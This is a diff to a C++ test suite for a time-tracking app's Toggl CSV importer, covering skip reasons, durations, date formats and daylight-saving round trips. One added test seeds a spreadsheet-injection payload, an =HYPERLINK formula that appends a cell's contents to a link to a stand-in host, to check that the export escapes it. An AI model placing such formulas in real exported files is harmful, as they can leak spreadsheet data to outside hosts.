@@ -10,6 +10,8 @@
 namespace th::exchange::testing {
 namespace {
 
+using namespace std::string_literals;
+
 // What an import leaves, one line per entry in start order:
 // task | description | start | end | billable | client | project | tags | created_by
 constexpr std::string_view kEntryLines =
@@ -90,7 +92,8 @@ TEST_F(TogglImportTest, ImportsRealFormatFiles) {
        "Anna Smith,anna@example.com,,,,,No,2025-03-10,11:00:00,2025-03-10,11:15:00,00:15:00,,\r\n"
        "Anna Smith,anna@example.com,ACME,Backend,API review,Checked the auth flow,No,2025-03-11,14:00:00,2025-03-11,"
        "15:00:00,01:00:00,Copy,\r\n",
-       R"({"imported":2,"skipped":2,"mapped":0,"clients_created":1,"projects_created":2,"tags_created":2})",
+       R"({"imported":2,"skipped":2,"mapped":0,"clients_created":1,"projects_created":2,"tags_created":2,)"
+       R"("skip_reasons":[{"reason":"blank_task","rows":1,"lines":[4]},{"reason":"duplicate","rows":1,"lines":[3]}]})",
        {"Landing page copy | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 1 | Acme | Website | copy, "
         "design | case-0",
         "API review | Checked the auth flow | 2025-03-11T14:00:00+00:00 | 2025-03-11T15:00:00+00:00 | 0 | Acme | "
@@ -99,10 +102,10 @@ TEST_F(TogglImportTest, ImportsRealFormatFiles) {
        "UTC",
        "Start date,Task,Note,start time ,  client,PROJECT,Description,Tags,End date,End time,Billable,Amount\n"
        "2025-03-12,Planning,ignored,08:15,Globex,,Sprint,,2025-03-12,09:00,yes,12.00\n"
-       "2025-03-12,Call,,,,Ops,,,,,  YES  \n"
-       "2025-03-13,Sync,,10:00,,Ops,,,2025-03-13,10:30,true\n",
+       "2025-03-12,Call,,,,Ops,,,2025-03-12,,  YES  ,\n"
+       "2025-03-13,Sync,,10:00,,Ops,,,2025-03-13,10:30,true,\n",
        R"({"imported":3,"skipped":0,"mapped":0,"clients_created":1,"projects_created":1,"tags_created":0})",
-       {"Call | - | 2025-03-12T00:00:00+00:00 | - | 1 | - | Ops | - | case-1",
+       {"Call | - | 2025-03-12T00:00:00+00:00 | 2025-03-12T00:00:00+00:00 | 1 | - | Ops | - | case-1",
         "Planning | Sprint | 2025-03-12T08:15:00+00:00 | 2025-03-12T09:00:00+00:00 | 1 | Globex | - | - | case-1",
         "Sync | - | 2025-03-13T10:00:00+00:00 | 2025-03-13T10:30:00+00:00 | 0 | - | Ops | - | case-1"}},
       {"Cyrillic, quotes and line breaks in cells, tags joined with a comma and a space",
@@ -116,18 +119,19 @@ TEST_F(TogglImportTest, ImportsRealFormatFiles) {
         "2025-03-13T09:00:00+00:00 | 0 | ООО «Ромашка» | Сайт | дизайн, срочно | case-2"}},
       {"unreadable starts are skipped; a blank time is midnight, H:MM reads",
        "UTC",
-       "Client,Project,Task,Description,Start date,Start time\n"
-       ",,Blank date,,,09:00\n"
-       ",,Fraction,,2025-03-14,09:00:00.5\n"
-       ",,Day first,,14/03/2025,09:00\n"
-       ",,No such day,,2025-02-30,09:00\n"
-       ",,Hour 24,,2025-03-14,24:00\n"
-       ",,Midnight,,2025-03-14,\n"
-       ",,Short time,,2025-03-14,7:05\n",
-       R"({"imported":2,"skipped":5,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
-       {"Midnight | - | 2025-03-14T00:00:00+00:00 | - | 0 | - | - | - | case-3",
-        "Short time | - | 2025-03-14T07:05:00+00:00 | - | 0 | - | - | - | case-3"}},
-      {"the gap and the overlap of a zone with daylight saving",
+       "Client,Project,Task,Description,Start date,Start time,Duration\n"
+       ",,Blank date,,,09:00,01:00:00\n"
+       ",,Fraction,,2025-03-14,09:00:00.5,01:00:00\n"
+       ",,Slashes,,14/03/2025,09:00,01:00:00\n"
+       ",,No such day,,2025-02-30,09:00,01:00:00\n"
+       ",,Hour 24,,2025-03-14,24:00,01:00:00\n"
+       ",,Midnight,,2025-03-14,,01:00:00\n"
+       ",,Short time,,2025-03-14,7:05,01:00:00\n",
+       R"({"imported":2,"skipped":5,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
+       R"("skip_reasons":[{"reason":"unreadable_start","rows":5,"lines":[2,3,4,5,6]}]})",
+       {"Midnight | - | 2025-03-14T00:00:00+00:00 | 2025-03-14T01:00:00+00:00 | 0 | - | - | - | case-3",
+        "Short time | - | 2025-03-14T07:05:00+00:00 | 2025-03-14T08:05:00+00:00 | 0 | - | - | - | case-3"}},
+      {"the gap moves a time past it, the overlap takes its earlier instant",
        "Europe/Berlin",
        "Client,Project,Task,Description,Start date,Start time,End date,End time\n"
        ",,In the gap,,2025-03-30,02:30:00,2025-03-30,03:30:00\n"
@@ -135,10 +139,41 @@ TEST_F(TogglImportTest, ImportsRealFormatFiles) {
        ",,In the overlap,,2025-10-26,02:30:00,2025-10-26,03:30:00\n"
        ",,After the overlap,,2025-10-26,03:30:00,2025-10-26,04:00:00\n"
        ",,Summer,,2025-07-01,09:00,2025-07-01,17:00\n",
-       R"({"imported":3,"skipped":2,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
-       {"Ends in the gap | - | 2025-03-30T00:30:00+00:00 | - | 0 | - | - | - | case-4",
+       R"({"imported":5,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})",
+       {"Ends in the gap | - | 2025-03-30T00:30:00+00:00 | 2025-03-30T01:30:00+00:00 | 0 | - | - | - | case-4",
+        "In the gap | - | 2025-03-30T01:30:00+00:00 | 2025-03-30T01:30:00+00:00 | 0 | - | - | - | case-4",
         "Summer | - | 2025-07-01T07:00:00+00:00 | 2025-07-01T15:00:00+00:00 | 0 | - | - | - | case-4",
+        "In the overlap | - | 2025-10-26T00:30:00+00:00 | 2025-10-26T02:30:00+00:00 | 0 | - | - | - | case-4",
         "After the overlap | - | 2025-10-26T02:30:00+00:00 | 2025-10-26T03:00:00+00:00 | 0 | - | - | - | case-4"}},
+      {"a row that gives no past entry with an end is skipped with its reason; more date forms read",
+       "UTC",
+       "Client,Project,Task,Description,Start date,Start time,End date,End time,Duration\n"
+       ",,No end,,2024-03-14,09:00,,,\n"
+       ",,Backwards,,2024-03-14,15:00,2024-03-14,14:00,\n"
+       ",,Negative,,2024-03-14,15:00,,,-01:00:00\n"
+       ",,By duration,,2024-03-14,16:00,2024-03-14,16:05,02:00:00\n"
+       ",,Day first,,14.03.2024,09:00,14.3.2024,10:00,\n"
+       ",,US date,,03/14/2024,09:00,,,01:00:00\n"
+       ",,Twelve hours,,2024-03-14,09:00 PM,,,01:00:00\n"
+       ",,ISO,,2024-03-15T08:00:00,,2024-03-15T09:30,,\n"
+       ",,ISO with offset,,2024-03-15T08:00:00+03:00,,,,00:30:00\n"
+       ",,Cut,,2024-03-15,09:0",
+       R"({"imported":4,"skipped":6,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
+       R"("skip_reasons":[{"reason":"cut_off","rows":1,"lines":[11]},)"
+       R"({"reason":"unreadable_start","rows":2,"lines":[7,8]},{"reason":"unreadable_end","rows":1,"lines":[2]},)"
+       R"({"reason":"end_before_start","rows":2,"lines":[3,4]}]})",
+       {"Day first | - | 2024-03-14T09:00:00+00:00 | 2024-03-14T10:00:00+00:00 | 0 | - | - | - | case-5",
+        "By duration | - | 2024-03-14T16:00:00+00:00 | 2024-03-14T18:00:00+00:00 | 0 | - | - | - | case-5",
+        "ISO with offset | - | 2024-03-15T05:00:00+00:00 | 2024-03-15T05:30:00+00:00 | 0 | - | - | - | case-5",
+        "ISO | - | 2024-03-15T08:00:00+00:00 | 2024-03-15T09:30:00+00:00 | 0 | - | - | - | case-5"}},
+      {"a cut-off quoted last line is skipped, not refused; NUL characters are dropped and counted",
+       "UTC",
+       std::string(kTogglHeader) + "\r\n"
+           "\"\",\"\",\"\",\"\",\"Ta\0sk\",\"No\0tes\0\",\"No\",\"2024-03-14\",\"09:00:00\",\"\",\"\",\"00:10:00\",\"\"\r\n"s
+           "\"\",\"\",\"\",\"\",\"Late\",\"\",\"No\",\"2024-03-15\",\"09:0",
+       R"({"imported":1,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
+       R"("skip_reasons":[{"reason":"cut_off","rows":1,"lines":[3]}],"texts_cleaned":2})",
+       {"Task | Notes | 2024-03-14T09:00:00+00:00 | 2024-03-14T09:10:00+00:00 | 0 | - | - | - | case-6"}},
   };
   int index = 0;
   for (const Case& c : cases) {
@@ -154,35 +189,36 @@ TEST_F(TogglImportTest, FindsOrCreatesEachReferenceOnce) {
   add_client("c-acme", "acme");
   add_client("c-arger", "ärger");
   const fs::path csv = file("refs.csv",
-                            "Client,Project,Task,Description,Start date,Start time,Tags\n"
-                            "Acme,Site,One,,2025-03-10,09:00,\"a, ,b,,A\"\n"
-                            "ACME,Site,Two,,2025-03-10,10:00,B\n"
-                            "Ärger,Site,Three,,2025-03-10,11:00,\n"
-                            "ÄRGER,site,Four,,2025-03-10,12:00,\n"
-                            ",Site,Five,,2025-03-10,13:00,\n");
+                            "Client,Project,Task,Description,Start date,Start time,Tags,Duration\n"
+                            "Acme,Site,One,,2025-03-10,09:00,\"a, ,b,,A\",00:30:00\n"
+                            "ACME,Site,Two,,2025-03-10,10:00,B,00:30:00\n"
+                            "Ärger,Site,Three,,2025-03-10,11:00,,00:30:00\n"
+                            "ÄRGER,site,Four,,2025-03-10,12:00,,00:30:00\n"
+                            ",Site,Five,,2025-03-10,13:00,,00:30:00\n");
   // The store finds "acme" (ASCII letters fold) but not "ärger" for "Ärger";
   // within the import the Unicode-folded cache makes "ÄRGER" the same client.
   EXPECT_EQ(import(kUser, csv),
             R"({"imported":5,"skipped":0,"mapped":0,"clients_created":1,"projects_created":3,"tags_created":2})");
   EXPECT_EQ(entry_lines(kUser), (std::vector<std::string>{
-                                    "One | - | 2025-03-10T09:00:00+00:00 | - | 0 | acme | Site | a, b | user-a",
-                                    "Two | - | 2025-03-10T10:00:00+00:00 | - | 0 | acme | Site | b | user-a",
-                                    "Three | - | 2025-03-10T11:00:00+00:00 | - | 0 | Ärger | Site | - | user-a",
-                                    "Four | - | 2025-03-10T12:00:00+00:00 | - | 0 | Ärger | Site | - | user-a",
-                                    "Five | - | 2025-03-10T13:00:00+00:00 | - | 0 | - | Site | - | user-a",
+                                    "One | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | acme | Site | a, b | user-a",
+                                    "Two | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | acme | Site | b | user-a",
+                                    "Three | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | Ärger | Site | - | user-a",
+                                    "Four | - | 2025-03-10T12:00:00+00:00 | 2025-03-10T12:30:00+00:00 | 0 | Ärger | Site | - | user-a",
+                                    "Five | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | Site | - | user-a",
                                 }));
 }
 
 TEST_F(TogglImportTest, ProgressComesFirstEveryFiftyRowsAndLast) {
-  std::string csv = "Client,Project,Task,Description,Start date,Start time\n";
+  std::string csv = "Client,Project,Task,Description,Start date,Start time,Duration\n";
   for (int i = 0; i < 120; ++i) {
     // Every tenth row has no start and is skipped.
     const std::string day = std::to_string(10 + i / 24);
     const std::string hour = (i % 24 < 10 ? "0" : "") + std::to_string(i % 24);
-    csv += ",,Row " + std::to_string(i) + ",," + (i % 10 == 9 ? "" : "2025-03-" + day) + "," + hour + ":00\n";
+    csv += ",,Row " + std::to_string(i) + ",," + (i % 10 == 9 ? "" : "2025-03-" + day) + "," + hour + ":00,00:10:00\n";
   }
   EXPECT_EQ(import(kUser, file("rows.csv", csv)),
-            R"({"imported":108,"skipped":12,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})");
+            R"({"imported":108,"skipped":12,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
+            R"("skip_reasons":[{"reason":"unreadable_start","rows":12,"lines":[11,21,31,41,51]}]})");
   EXPECT_EQ(progress_, (std::vector<std::string>{
                            R"({"processed":0,"total":120,"imported":0,"skipped":0})",
                            R"({"processed":50,"total":120,"imported":45,"skipped":5})",
@@ -191,7 +227,9 @@ TEST_F(TogglImportTest, ProgressComesFirstEveryFiftyRowsAndLast) {
                        }));
   // Imported again, every row is a duplicate or unreadable.
   EXPECT_EQ(import(kUser, dir_ / "rows.csv"),
-            R"({"imported":0,"skipped":120,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})");
+            R"({"imported":0,"skipped":120,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
+            R"("skip_reasons":[{"reason":"unreadable_start","rows":12,"lines":[11,21,31,41,51]},)"
+            R"({"reason":"duplicate","rows":108,"lines":[2,3,4,5,6]}]})");
 
   const fs::path header_only = file("header.csv", "Client,Project,Task,Description,Start date,Start time\r\n");
   EXPECT_EQ(import(kUser, header_only),
@@ -205,25 +243,26 @@ TEST_F(TogglImportTest, MapsPeopleToTheUserAndTheWorkspaceMembers) {
                           {.user_id = "gone", .role = "member", .status = "removed"}});
   const fs::path csv = file("team.csv", std::string(kTogglHeader) +
                                             "\n"
-                                            "Anna,ANNA@example.com ,,,Mine,,No,2025-03-10,09:00,,,,\n"
-                                            "Bob,,,,His,,No,2025-03-10,10:00,,,,\n"
-                                            " bob ,,,,Also his,,No,2025-03-10,11:00,,,,\n"
-                                            "Carol,carol@example.com,,,Dropped,,No,2025-03-10,12:00,,,,\n"
-                                            "Dave,,,,Unmapped,,No,2025-03-10,13:00,,,,\n"
-                                            "Eve,,,,Watched,,No,2025-03-10,14:00,,,,\n");
+                                            "Anna,ANNA@example.com ,,,Mine,,No,2025-03-10,09:00,,,00:30:00,\n"
+                                            "Bob,,,,His,,No,2025-03-10,10:00,,,00:30:00,\n"
+                                            " bob ,,,,Also his,,No,2025-03-10,11:00,,,00:30:00,\n"
+                                            "Carol,carol@example.com,,,Dropped,,No,2025-03-10,12:00,,,00:30:00,\n"
+                                            "Dave,,,,Unmapped,,No,2025-03-10,13:00,,,00:30:00,\n"
+                                            "Eve,,,,Watched,,No,2025-03-10,14:00,,,00:30:00,\n");
   const ImportMapping mapping = {{"anna@example.com", std::string(kUser)},
                                  {"bob", "member-1"},
                                  {"carol@example.com", "__skip__"},
                                  {"dave", ""},
                                  {"eve", "watcher"}};
   EXPECT_EQ(import(kUser, csv, mapping),
-            R"({"imported":5,"skipped":1,"mapped":4,"clients_created":0,"projects_created":0,"tags_created":0})");
+            R"({"imported":5,"skipped":1,"mapped":4,"clients_created":0,"projects_created":0,"tags_created":0,)"
+            R"("skip_reasons":[{"reason":"mapped_to_skip","rows":1,"lines":[5]}]})");
   EXPECT_EQ(entry_lines(kUser), (std::vector<std::string>{
-                                    "Mine | - | 2025-03-10T09:00:00+00:00 | - | 0 | - | - | - | user-a",
-                                    "His | - | 2025-03-10T10:00:00+00:00 | - | 0 | - | - | - | member-1",
-                                    "Also his | - | 2025-03-10T11:00:00+00:00 | - | 0 | - | - | - | member-1",
-                                    "Unmapped | - | 2025-03-10T13:00:00+00:00 | - | 0 | - | - | - | user-a",
-                                    "Watched | - | 2025-03-10T14:00:00+00:00 | - | 0 | - | - | - | watcher",
+                                    "Mine | - | 2025-03-10T09:00:00+00:00 | 2025-03-10T09:30:00+00:00 | 0 | - | - | - | user-a",
+                                    "His | - | 2025-03-10T10:00:00+00:00 | 2025-03-10T10:30:00+00:00 | 0 | - | - | - | member-1",
+                                    "Also his | - | 2025-03-10T11:00:00+00:00 | 2025-03-10T11:30:00+00:00 | 0 | - | - | - | member-1",
+                                    "Unmapped | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | - | - | user-a",
+                                    "Watched | - | 2025-03-10T14:00:00+00:00 | 2025-03-10T14:30:00+00:00 | 0 | - | - | - | watcher",
                                 }));
   auto db = state_->db.lock();
   EXPECT_EQ(store::query_one_integer(*db, "SELECT COUNT(*) FROM time_entries WHERE workspace_id = 'team'").value(), 5);
@@ -260,10 +299,20 @@ TEST_F(TogglImportTest, RefusesBeforeWritingAnything) {
       {"a bad record after good ones", file("late.csv", good_rows + ",,,,Late,,No,2025-03-11,09:00,,,,\"x\"y\n"), {},
        "Line 3 of the file has text after a closing quote; only a comma or the end of the line may follow it."},
       {"no header it knows", file("notes.csv", "Date,Hours,Comment\n2025-03-10,2,Work\n"), {},
-       "required CSV columns not found"},
+       "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file's "
+       "header has: Date, Hours, Comment"},
       {"the Description column missing", file("nodesc.csv", "Client,Project,Task,Start date,Start time\n"), {},
-       "required CSV columns not found"},
-      {"an empty file", file("empty.csv", ""), {}, "required CSV columns not found"},
+       "required CSV columns not found: Description. The file's header has: Client, Project, Task, Start date, Start "
+       "time"},
+      {"semicolons between the cells",
+       file("semicolons.csv", "User;Client;Project;Task;Description;Start date;Start time\n"
+                              "Anna;Acme;Site;Work;;2025-03-10;09:00\n"),
+       {},
+       "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file "
+       "separates its cells with “;”; save it with commas as the separator and import it again. The file's header "
+       "has: User;Client;Project;Task;Description;Start date;Start time"},
+      {"an empty file", file("empty.csv", ""), {},
+       "The file is empty: it has no header row with column names, so nothing was imported."},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
@@ -290,7 +339,7 @@ TEST_F(TogglImportTest, AStoreFailureHalfWayLeavesNothing) {
   for (int i = 1; i <= 120; ++i) {
     const std::string minute = (i % 60 < 10 ? "0" : "") + std::to_string(i % 60);
     csv += "Anna,,Client " + std::to_string(i % 7) + ",Project " + std::to_string(i % 5) + ",Row " +
-           std::to_string(i) + ",,No,2025-03-1" + std::to_string(i / 60) + ",09:" + minute + ",,,,\"tag " +
+           std::to_string(i) + ",,No,2025-03-1" + std::to_string(i / 60) + ",09:" + minute + ",,,00:01:00,\"tag " +
            std::to_string(i % 3) + ", shared\"\n";
   }
   // A real store error on the 70th row's insert, after clients, projects, tags and 69 entries were written.
@@ -335,6 +384,14 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
              .client = "c1", .billable = true});
   add_entry({.id = "e5", .start = "2025-07-01T07:00:00Z", .end = "2025-07-02T08:03:04Z", .task = "Задача на сутки",
              .tags = {"t1", "t2", "t3"}});
+  // Texts a spreadsheet would run as formulas, and one that already looks guarded.
+  add_client("c3", "@Corp");
+  add_tag("t4", "+1");
+  add_entry({.id = "e6", .start = "2025-08-01T07:00:00Z", .end = "2025-08-01T08:00:00Z",
+             .task = "=HYPERLINK(\"http://x.test/?\"&A1)", .client = "c3", .tags = {"t4"},
+             .description = "-5 min"});
+  add_entry({.id = "e7", .start = "2025-08-02T07:00:00Z", .end = "2025-08-02T08:00:00Z", .task = "'=already",
+             .description = "\tindented"});
 
   const fs::path exported = dir_ / "export.csv";
   ExportRequest request;
@@ -342,12 +399,13 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
   request.format = "toggl_csv";
   request.preset = "all";
   request.path = exported.string();
-  ASSERT_EQ(export_report(*state_, request, resolver()), "5");
+  ASSERT_EQ(export_report(*state_, request, resolver()), "7");
+  EXPECT_NE(read_file(exported).find("\"'=HYPERLINK("), std::string::npos);
   ASSERT_TRUE(read_file(exported).starts_with("\xEF\xBB\xBF\"User\""));
 
   add_user("fresh", "Europe/Berlin");
   EXPECT_EQ(import("fresh", exported),
-            R"({"imported":5,"skipped":0,"mapped":0,"clients_created":2,"projects_created":3,"tags_created":3})");
+            R"({"imported":7,"skipped":0,"mapped":0,"clients_created":3,"projects_created":3,"tags_created":4})");
   auto same_user = [](std::vector<std::string> lines) {
     for (std::string& line : lines) line = line.substr(0, line.rfind(" | "));
     return lines;
@@ -367,16 +425,85 @@ TEST_F(TogglImportTest, OwnExportRoundTrips) {
     return rows.value_or(std::vector<std::string>{});
   };
   EXPECT_EQ(references("fresh"), references(kUser));
-  EXPECT_EQ(references("fresh").size(), 8u);
+  EXPECT_EQ(references("fresh").size(), 10u);
+}
+
+// Entries around every clock change of 2026 in two zones, exported and
+// imported again: every entry comes back with its duration and its start.
+// A start in the second pass of a repeated hour is written with the same
+// local time as the first pass, so it comes back as the first pass.
+TEST_F(TogglImportTest, OwnExportRoundTripsOverEveryClockChangeOf2026) {
+  using namespace std::chrono;
+  for (const char* zone_name : {"Europe/Berlin", "America/New_York"}) {
+    SCOPED_TRACE(zone_name);
+    const std::string owner = std::string("owner ") + zone_name;
+    const std::string fresh = std::string("fresh ") + zone_name;
+    add_user(owner, zone_name);
+    add_user(fresh, zone_name);
+    sign_in(owner);
+    const records::Zone zone = records::parse_timezone(zone_name);
+
+    std::vector<records::Instant> changes;
+    for (records::Instant t = at("2026-01-01T00:00:00Z"); t < at("2027-01-01T00:00:00Z"); t += minutes(30)) {
+      if (zone.offset_at(t) != zone.offset_at(t + minutes(30))) changes.push_back(t + minutes(30));
+    }
+    ASSERT_EQ(changes.size(), 2u);
+
+    struct Expected {
+      std::string task;
+      records::Instant start;
+      seconds duration;
+    };
+    std::vector<Expected> expected;
+    const auto local = [&](records::Instant t) { return records::utc_to_local(zone, t).local(); };
+    int n = 0;
+    for (const records::Instant change : changes) {
+      // Starts every 20 minutes from 100 minutes before to 80 after, lasting
+      // 50 minutes, so some cross the change; and one over the whole change.
+      for (int k = -5; k <= 4; ++k) {
+        const records::Instant start = change + minutes(20 * k);
+        const seconds duration = k == -2 ? seconds(hours(3)) : seconds(minutes(50));
+        const std::string task = "Entry " + std::to_string(10 + n++);
+        add_entry({.id = owner + " " + task, .start = records::timestamp_text(start),
+                   .end = records::timestamp_text(start + duration), .task = task, .user = owner});
+        const bool second_pass = local(start - hours(1)) == local(start);
+        expected.push_back({task, second_pass ? start - hours(1) : start, duration});
+      }
+    }
+
+    const fs::path exported = dir_ / (std::string("changes ") + zone_name[0] + ".csv");
+    ExportRequest request;
+    request.user_id = owner;
+    request.format = "toggl_csv";
+    request.preset = "all";
+    request.path = exported.string();
+    ASSERT_EQ(export_report(*state_, request, resolver()), std::to_string(expected.size()));
+    EXPECT_EQ(import(fresh, exported), R"({"imported":20,"skipped":0,"mapped":0,"clients_created":0,)"
+                                       R"("projects_created":0,"tags_created":0})");
+
+    auto db = state_->db.lock();
+    auto stored = store::query_rows(*db,
+                                    "SELECT task || '|' || start_time || '|' || end_time FROM time_entries "
+                                    "WHERE user_id = ?1 ORDER BY task",
+                                    store::read_text0, fresh);
+    ASSERT_TRUE(stored) << stored.error().text();
+    std::vector<std::string> wanted;
+    for (const Expected& e : expected) {
+      wanted.push_back(e.task + "|" + records::timestamp_text(e.start) + "|" +
+                       records::timestamp_text(e.start + e.duration));
+    }
+    std::sort(wanted.begin(), wanted.end());
+    EXPECT_EQ(*stored, wanted);
+  }
 }
 
 TEST_F(TogglImportTest, CommandsThroughTheDispatcher) {
   const fs::path csv = file("users.csv", std::string(kTogglHeader) +
                                              "\n"
-                                             "Anna Smith,Anna@Example.com,,,One,,No,2025-03-10,09:00,,,,\n"
-                                             "Bob,,,,Two,,No,2025-03-10,10:00,,,,\n"
-                                             "anna,anna@example.com ,,,Three,,No,2025-03-10,11:00,,,,\n"
-                                             ",,,,Four,,No,2025-03-10,12:00,,,,\n");
+                                             "Anna Smith,Anna@Example.com,,,One,,No,2025-03-10,09:00,,,00:20:00,\n"
+                                             "Bob,,,,Two,,No,2025-03-10,10:00,,,00:20:00,\n"
+                                             "anna,anna@example.com ,,,Three,,No,2025-03-10,11:00,,,00:20:00,\n"
+                                             ",,,,Four,,No,2025-03-10,12:00,,,00:20:00,\n");
   json::Value args = {{"path", csv.string()}};
   EXPECT_EQ(commands::dispatch(*state_, "import_csv_users", args),
             R"([{"key":"anna@example.com","user":"Anna Smith","email":"Anna@Example.com","count":2},)"
@@ -389,7 +516,8 @@ TEST_F(TogglImportTest, CommandsThroughTheDispatcher) {
                              {"onProgress", {{"__channel", 1}}}};
   EXPECT_EQ(commands::dispatch(*state_, "import_toggl_csv", import_args,
                                [&](std::string message) { messages.push_back(std::move(message)); }),
-            R"({"imported":3,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0})");
+            R"({"imported":3,"skipped":1,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
+            R"("skip_reasons":[{"reason":"mapped_to_skip","rows":1,"lines":[3]}]})");
   EXPECT_EQ(messages, (std::vector<std::string>{R"({"processed":0,"total":4,"imported":0,"skipped":0})",
                                                 R"({"processed":4,"total":4,"imported":3,"skipped":1})"}));
 
